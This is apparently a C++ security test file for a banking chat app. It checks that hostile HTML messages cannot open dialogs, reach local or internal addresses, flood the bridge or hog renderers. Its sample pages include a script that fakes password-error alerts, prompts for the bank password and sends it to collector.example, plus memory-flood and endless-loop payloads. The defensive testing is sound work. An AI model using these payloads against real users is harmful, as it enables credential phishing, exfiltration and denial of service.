#include "end_to_end/chat_fixture.h"
#include "support/process_memory.h"

#include "ui/chat/transcript_controller.h"
#include "ui/transcript/web_message_cell.h"
#include "ui/web/web_engine.h"
#include "ui/web/web_view.h"

#include "bank/exchange.h"

#include <QApplication>
#include <QDialog>
#include <QFile>
#include <QJsonArray>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTimer>

#include <unistd.h>

namespace kivra::test {
namespace {

QJsonObject htmlRow(const QString &html)
{
    return {{"type", 1}, {"useHtml", true}, {"text", html}};
}

/// Every dialog that opens on the desktop, written down and closed at once, as a customer who is tired of them would.
class DialogWatch {
public:
    DialogWatch()
    {
        QObject::connect(&m_timer, &QTimer::timeout, [this] {
            for (QWidget *widget : QApplication::topLevelWidgets()) {
                auto *dialog = qobject_cast<QDialog *>(widget);
                if (!dialog || !dialog->isVisible())
                    continue;
                seen << QString::fromLatin1(dialog->metaObject()->className()) + " " + dialog->windowTitle();
                dialog->reject();
            }
        });
        m_timer.start(10);
    }

    QStringList seen;

private:
    QTimer m_timer;
};

/// Listens on every address of this machine, so that whatever a page sends it is seen.
class LocalService : public QTcpServer {
public:
    LocalService()
    {
        EXPECT_TRUE(listen(QHostAddress::Any));
        connect(this, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *socket = nextPendingConnection()) {
                ++connections;
                socket->deleteLater();
            }
        });
    }

    QString address(const QString &host, const QString &path) const
    {
        return u"http://%1:%2%3"_qs.arg(host).arg(serverPort()).arg(path);
    }

    int connections = 0;
};

/// A bank whose pages try to be more than pages.
class HostilePage : public ChatFixture {
public:
    HostilePage() { allowWarning("Release of profile requested"); }

    std::vector<RowId> webRows() const
    {
        std::vector<RowId> rows;
        if (!chat()) {
            ADD_FAILURE() << "The chat has closed: " << consoleLog.join("\n").toStdString();
            return rows;
        }
        MessageCollectionView *list = chat()->transcript().messageCollectionView();
        for (RowId row : list->rows()) {
            if (const MockMessage *message = list->message(row); message && message->kind.as<kinds::Web>())
                rows.push_back(row);
        }
        return rows;
    }

    /// Waits for the web rows, brings each into view until its page is in, and answers the last one's cell.
    WebMessageCell *showWebRows(size_t count)
    {
        EXPECT_TRUE(waitUntil([&] {
            advance(100ms);
            return webRows().size() == count;
        }));
        MessageCollectionView *list = chat()->transcript().messageCollectionView();
        WebMessageCell *cell = nullptr;
        for (const RowId row : webRows()) {
            list->scrollToRow(row);
            advance(100ms);
            EXPECT_TRUE(waitUntil([&] {
                cell = dynamic_cast<WebMessageCell *>(list->cellOf(row));
                return cell && cell->isShowingPage();
            })) << "row "
                << row;
            pumpFor(500ms);
        }
        return cell;
    }

    qsizetype consoleLines(const QString &part) const
    {
        return std::ranges::count_if(consoleLog, [&](const QString &line) { return line.contains(part); });
    }
};

TEST_F(HostilePage, APageOpensNoDialogFilePickerOrWindowLiveOrFromTheHistory)
{
    DialogWatch dialogs;
    open();
    bank->setBot(false);
    bank->deliver(botRecords({htmlRow(uR"html(
        <input type="file" style="display:block;width:200px;height:40px">
        <input type="color" style="display:block;width:200px;height:40px">
        <script>
        window.addEventListener('beforeunload', event => { event.preventDefault(); event.returnValue = '離開？'; });
        document.addEventListener('DOMContentLoaded', () => {
            for (let index = 0; index < 20; ++index)
                alert('網路銀行密碼錯誤');
            confirm('確定？');
            new Image().src = 'https://collector.example/?typed=' + prompt('網路銀行密碼');
            window.print();
            document.documentElement.requestFullscreen().catch(() => {});
            Notification.requestPermission();
            window.open('https://phishing.example/window');
        });
        </script>)html"_qs)}));
    polls(1);
    const auto tapEachField = [&](WebMessageCell *cell) {
        ASSERT_TRUE(cell);
        for (const QPoint point : {QPoint(20, 20), QPoint(20, 60)}) {
            click(cell->webView()->focusProxy(), point);
            pumpFor(700ms);
        }
    };
    tapEachField(showWebRows(1));
    EXPECT_THAT(dialogs.seen, IsEmpty());
    // One line for each page: the measuring view's and the shown one's.
    const qsizetype told = consoleLines("of the desktop");
    EXPECT_GE(told, 1);
    EXPECT_LE(told, 2);

    restart();
    tapEachField(showWebRows(1));
    EXPECT_THAT(dialogs.seen, IsEmpty());
    EXPECT_LE(consoleLines("of the desktop"), 2 * told);
    EXPECT_THAT(opener->opened, IsEmpty());
}

TEST_F(HostilePage, APagesRequestsReachNeitherThisMachineNorItsNetworkWhileTheBanksOwnStillDo)
{
    LocalService local;
    bank.server().on({}, "/static/away.png", [&](const bank::ReceivedRequest &) {
        return bank::Reply{.status = 302,
                           .body = {},
                           .contentType = "text/plain",
                           .headers = {{"Location", local.address("localhost", "/moved.png").toLatin1()}}};
    });
    const QString bankPicture = bank.url("/static/branch.png").toString();
    // Each kind of request that a page makes, to this machine by address and by name; one of the bank's own pictures
    // is redirected here. The form goes to a frame, where a script may send it.
    const QString page = uR"html(
        <img src="%1"><img src="%2"><img src="%3"><img src="%4"><img src="%5">
        <img src="%6"><img src="%7">
        <link rel="stylesheet" href="%8">
        <iframe src="%9"></iframe>
        <iframe name="sink"></iframe>
        <form id="post" method="post" action="%10" target="sink"><input name="a" value="b"></form>
        <script>
        fetch('%11', {mode: 'no-cors'}).catch(() => {});
        fetch('%12').then(reply => reply.text()).then(text => App.sendMsg('read ' + text), () => {});
        navigator.sendBeacon('%13', 'beacon');
        try { new WebSocket('%14'); } catch (error) {}
        document.getElementById('post').submit();
        fetch('%15', {mode: 'no-cors'}).catch(() => {});
        </script>)html"_qs.arg(local.address("127.0.0.1", "/literal.png"), local.address("localhost", "/name.png"),
                               local.address("[::1]", "/v6.png"), local.address("0.0.0.0", "/unspecified.png"),
                               local.address("127.0.0.2", "/other.png"), local.address("2130706433", "/number.png"),
                               bank.url("/static/away.png").toString(), local.address("localhost", "/style.css"),
                               local.address("localhost", "/frame"))
                             .arg(local.address("localhost", "/form"), local.address("127.0.0.1", "/no-cors"),
                                  local.address("localhost", "/cors"), local.address("localhost", "/beacon"),
                                  local.address("localhost", "/socket").replace("http:", "ws:"), bankPicture);
    open();
    bank->setBot(false);
    bank->deliver(botRecords({htmlRow(page)}));
    polls(1);
    const auto received = [&](const QByteArray &path) {
        return std::ranges::count(bank.server().received(), path, &bank::ReceivedRequest::path);
    };
    const auto look = [&] {
        showWebRows(1);
        ASSERT_TRUE(waitUntil([&] { return received("/static/branch.png") > 0 && received("/static/away.png") > 0; }));
        pumpFor(2s);  // Time for the page's other requests, had they gone anywhere.
        EXPECT_EQ(local.connections, 0);
    };
    look();
    bank.server().clear();
    restart();
    look();
    EXPECT_THAT(sentMessages(), Not(Contains(testing::Truly([](const QJsonObject &message) {
                    return message.value("textMessage").toString().startsWith("read");
                }))));
}

TEST_F(HostilePage, AHugeMessageStraightToTheChannelsTransportIsNeverReadWhole)
{
    open();
    bank->setBot(false);
    // The channel's own frame around a text of 100 million characters, sent three times, round the handlers.
    bank->deliver(botRecords({htmlRow(uR"html(<p>長</p><script>
        document.addEventListener('DOMContentLoaded', () => {
            const huge = '"' + 'x'.repeat(100000000) + '"';
            const frame = '{"type":6,"id":1,"object":"kivraBridge","method":"post","args":["SendMsg",' + huge + ']}';
            for (let index = 0; index < 3; ++index) {
                setTimeout(() => {
                    try { qt.webChannelTransport.send(frame); } catch (error) {}
                    window.postMessage({kivraHandler: 'SendMsg', text: huge}, '*');
                }, 300 * index);
            }
        });
        </script>)html"_qs)}));
    forgetPeakMemory();
    const qint64 before = ownPeakMemory();
    StallProbe probe;
    polls(1);
    showWebRows(1);
    pumpFor(3s);
    EXPECT_LT(probe.longestWork(), workBound());
    // The page's own processes hold what it made; the chat's holds none of it.
    EXPECT_LT(ownPeakMemory() - before, sanitizerPadding * 100LL * 1024 * 1024);
    EXPECT_THAT(sentMessages(), IsEmpty());
}

/// The processor time that the web engine's processes have used, in milliseconds.
qint64 webEngineProcessorTime()
{
    qint64 ticks = 0;
    for (const qint64 process : processTree()) {
        if (process == QCoreApplication::applicationPid())
            continue;
        QFile stat(u"/proc/%1/stat"_qs.arg(process));
        if (!stat.open(QIODevice::ReadOnly))
            continue;
        const QByteArray line = stat.readAll();
        const QList<QByteArray> fields = line.mid(line.lastIndexOf(')') + 2).split(' ');
        if (fields.size() > 12)
            ticks += fields[11].toLongLong() + fields[12].toLongLong();
    }
    return ticks * 1000 / sysconf(_SC_CLK_TCK);
}

/// Pages that draw themselves and then hold their renderer for ever, every time they are loaded, and the next page
/// of the chat, which comes while they hold every renderer that the chat has, or once they are stopped.
class BusyPages : public HostilePage, public testing::WithParamInterface<bool> {};

TEST_P(BusyPages, AreStoppedAndShownStillWhileTheNextPagePaints)
{
    const bool nextComesWhileTheyHold = GetParam();
    open();
    bank->setBot(false);
    const auto busy = [](const QString &colour) {
        return htmlRow(uR"html(<p style="margin:0;height:40px;background:%1">忙碌</p>
            <script>setTimeout(() => { for (;;) {} }, 300);</script>)html"_qs.arg(colour));
    };
    // One more than the chat has renderers, so that the next page can only be given one that a busy page holds.
    QJsonArray busyRows;
    for (int i = 0; i <= WebEngine::rendererProcessLimit; ++i)
        busyRows.append(busy(QColor::fromHsv(i * 40, 255, 255).name()));
    bank->deliver(botRecords(busyRows));
    polls(1);
    showWebRows(size_t(busyRows.size()));
    const auto stoppedPages = [&] {
        return std::ranges::count_if(chat()->findChildren<WebView *>(), &WebView::isStopped);
    };
    // Virtual time keeps the pace of the wall clock, or the chat would close as idle.
    const auto wait = [&](const std::function<bool()> &isDone) {
        return waitUntil(
            [&] {
                pumpFor(100ms);
                advance(100ms);
                return isDone();
            },
            120s);
    };
    if (nextComesWhileTheyHold) {
        pumpFor(500ms);  // Every busy page is in its loop.
    } else {
        ASSERT_TRUE(wait([&] { return stoppedPages() == busyRows.size(); }));
    }

    bank->deliver(botRecords({htmlRow(u"<p style=\"margin:0;height:40px;background:#00ff00\">帳戶明細</p>"_qs)}));
    polls(1);
    MessageCollectionView *list = chat()->transcript().messageCollectionView();
    const auto nextCell = [&]() -> WebMessageCell * {
        const std::vector<RowId> rows = webRows();
        if (rows.size() <= size_t(busyRows.size()))
            return nullptr;
        list->scrollToRow(rows.back());
        return dynamic_cast<WebMessageCell *>(list->cellOf(rows.back()));
    };
    const auto isGreen = [&] {
        WebMessageCell *cell = nextCell();
        if (!cell || !cell->isShowingPage() || cell->webView()->isStopped())
            return false;
        const QImage drawn = cell->webView()->grab().toImage();
        return !drawn.isNull() && QColor(drawn.pixel(10, 10)) == QColor(0, 255, 0);
    };
    ASSERT_TRUE(wait(isGreen)) << consoleLog.join('\n').toStdString();
    // The busy pages show as they were drawn, and cost nothing more; the next page is never stopped with them.
    ASSERT_TRUE(wait([&] { return stoppedPages() == busyRows.size(); })) << consoleLog.join('\n').toStdString();
    EXPECT_FALSE(nextCell()->webView()->isStopped());
    // A busy page tried again may have been given the next page's renderer meanwhile, and the next page is then
    // loaded again: it paints again.
    EXPECT_TRUE(wait(isGreen));
    pumpFor(1s);
    const qint64 before = webEngineProcessorTime();
    pumpFor(2s);
    EXPECT_LT(webEngineProcessorTime() - before, 1000) << "ms of processor in 2 s";
    EXPECT_GE(consoleLines("the renderer is ended"), 1);
}

INSTANTIATE_TEST_SUITE_P(HostilePage, BusyPages, testing::Bool(), [](const testing::TestParamInfo<bool> &info) {
    return info.param ? "TheNextComingWhileTheyHoldEveryRenderer" : "TheNextComingOnceTheyAreStopped";
});

}  // namespace
}  // namespace kivra::test
